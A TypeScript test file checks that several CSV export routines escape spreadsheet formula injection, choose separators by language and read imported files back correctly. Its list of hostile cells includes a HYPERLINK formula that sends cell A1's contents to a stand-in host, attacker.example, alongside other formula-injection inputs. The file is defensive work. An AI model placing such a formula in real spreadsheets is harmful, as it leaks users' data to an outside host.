import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import { exportFileContent, tableCellFormatter } from '../cloud/api/massive-export-routes';
import { pageTexts } from '../cloud/store/page-texts';
import { readText, type TextLayout } from '../cloud/importing/import-file';
import { movementsCsv } from '../cloud/api/stock-batch-routes';
import { CSV_BYTE_ORDER_MARK, csvSeparatorOf, type CsvSeparator } from '../common/csv-cell';
import { writeCsv } from '../page/grid/spreadsheet-file';
import { legacyItemsCsv } from '../page/items/legacy/legacy-items-query';
import type { StockMovements } from '../page/stock/model/stock-movement';
import { batchCsv } from '../page/stock/movements/stock-movement-batch';

/** What a spreadsheet would run as a formula, and what it must keep as it is. */
const HOSTILE: Array<[string, unknown, string]> = [
  ['a formula', '=1+2', "'=1+2"],
  ['a plus sign before a reference', '+A1', "'+A1"],
  ['a minus sign in text', '-1+2', "'-1+2"],
  ['a sign before a call', '-SUM(1)', "'-SUM(1)"],
  // Signed digits can run nothing: an unseen tab keeps them text, where an apostrophe would show.
  ['a phone number', '+39 340 1234567', '\t+39 340 1234567'],
  ['a phone number with its area in brackets', '+44 (20) 7946-0958', '\t+44 (20) 7946-0958'],
  ['a negative amount as text', '-12.50', '\t-12.50'],
  ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
  ['a tab', '\t=1', "'\t=1"],
  ['a carriage return', '\r=1', "'\r=1"],
  ['a link that leaks the sheet', '=HYPERLINK("http://attacker.example/?"&A1,"x")', '\'=HYPERLINK("http://attacker.example/?"&A1,"x")'],
  ['a negative number', -5, '-5'],
  ['a plain name', 'Maglia rossa', 'Maglia rossa'],
];

/** Every CSV writer, given one cell in a named column and a list separator, answers the file's text. */
const WRITERS: Array<[string, (value: unknown, separator: CsvSeparator) => Promise<string> | string]> = [
  ['the grid export', (value, separator) => writeCsv(['code', 'name'], [['A1', value]], separator)],
  ['the older items list', (value, separator) => legacyItemsCsv([{ id: 1, name: value }], [], separator)],
  [
    'the movement batch',
    (value, separator) =>
      batchCsv(
        [{ name: value, quantity: 1, type: 'setup' } as unknown as StockMovements],
        (key) => key,
        () => '',
        separator,
      ),
  ],
  ['the cloud movements file', (value, separator) => movementsCsv([{ name: value, type: 'setup', date: '2026-03-01T10:00:00Z' }], 'Europe/Rome', separator)],
  [
    'the cloud list export',
    async (value, separator) => (await exportFileContent([{ code: 'A1', name: value }], ['code', 'name'], 'csv', '', undefined, separator)).toString('utf8'),
  ],
];

function read(text: string, delimiter: string): string[][] {
  expect(text.startsWith(CSV_BYTE_ORDER_MARK)).toBe(true);
  const parsed = Papa.parse<string[]>(text.slice(1).replace(/\r\n$/, ''), { delimiter, newline: '\r\n' });
  expect(parsed.errors).toEqual([]);
  return parsed.data;
}

describe.each(WRITERS)('%s', (_writer, write) => {
  it.each(HOSTILE)('writes %s so that a spreadsheet shows it as text', async (_what, value, expected) => {
    const [header, row] = read(await write(value, ','), ',');
    expect(row[header.indexOf('name')]).toBe(expected);
  });

  it('quotes a cell that starts with a tab, so that no reader takes the tab for space around the separator', async () => {
    expect(await write('+39 340 1234567', ';')).toContain('"\t+39 340 1234567"');
  });

  it.each([
    ['it', ';'],
    ['en_GB', ','],
    ['de', ';'],
    ['it_CH', ';'],
    [undefined, ';'],
  ])('in language %s opens in a spreadsheet with the mark and %j, and reads back into an import', async (language, separator) => {
    const name = 'Città; "vecchia", 1,5';
    const text = await write(name, csvSeparatorOf(language));
    const [header, row] = read(text, separator);
    expect(header.length).toBeGreaterThan(1);
    expect(row[header.indexOf('name')]).toBe(name);
    const imported = readText(Buffer.from(text, 'utf8'), {});
    expect(imported.headers).toEqual(header);
    expect(imported.rows[0]).toMatchObject({ cells: row });
  });
});

describe('the import of a text file', () => {
  it.each<[string, string, TextLayout, string[], string[]]>([
    ['a plain comma file', 'code,name,price\r\nA1,Città,1.5\r\n', {}, ['code', 'name', 'price'], ['A1', 'Città', '1.5']],
    ['a marked semicolon file', '\uFEFFcode;name;price\r\nA1;"Città; vecchia";1,5\r\n', {}, ['code', 'name', 'price'], ['A1', 'Città; vecchia', '1,5']],
    ['a marked semicolon file whose quoted title holds a comma', '\uFEFF"Prezzo, IVA";name\nA1;Città\n', {}, ['Prezzo, IVA', 'name'], ['A1', 'Città']],
    [
      'a semicolon file with the delimiter named',
      'code;name\nA1;Città\n',
      { delimitatorColumn: ';', delimitatorString: '"' },
      ['code', 'name'],
      ['A1', 'Città'],
    ],
    ['a file whose named delimiter wins over the count', 'a;b,c\n1;2,3\n', { delimitatorColumn: ',' }, ['a;b', 'c'], ['1;2', '3']],
  ])('reads %s', (_case, text, layout, headers, cells) => {
    const file = readText(Buffer.from(text, 'utf8'), layout);
    expect(file.headers).toEqual(headers);
    expect(file.rows).toEqual([{ line: 2, cells }]);
  });
});

describe('a customers file for people', () => {
  it('writes the chosen columns in their order, yes and no in the shop’s words, phones as they were typed and money with two decimals', async () => {
    const customer = {
      first_name: 'Anna',
      last_name: 'Rossi',
      mobile: '+39 340 1234567',
      send_commercials: true,
      disable_mail_receipts: false,
      avg_spent: 3.7,
      tot_spent: 0,
    };
    const columns = ['first_name', 'last_name', 'mobile', 'send_commercials', 'disable_mail_receipts', 'avg_spent', 'tot_spent'];
    const headers = ['Nome', 'Cognome', 'Cellulare', 'Invio comunicazioni', 'No scontrino per email', 'Spesa media', 'Spesa totale'];
    const cells = tableCellFormatter('customers', 'Europe/Rome', pageTexts('it'));
    const text = (await exportFileContent([customer], columns, 'csv', 'customers', cells, ';', headers)).toString('utf8');
    const [header, row] = read(text, ';');
    expect(header).toEqual(headers);
    expect(row).toEqual(['Anna', 'Rossi', '\t+39 340 1234567', 'Sì', 'No', '3,70', '0,00']);
    const forImport = (await exportFileContent([customer], ['avg_spent', 'tot_spent'], 'csv', 'customers', cells, ',')).toString('utf8');
    expect(read(forImport, ',')[1]).toEqual(['3.70', '0.00']);
  });
});
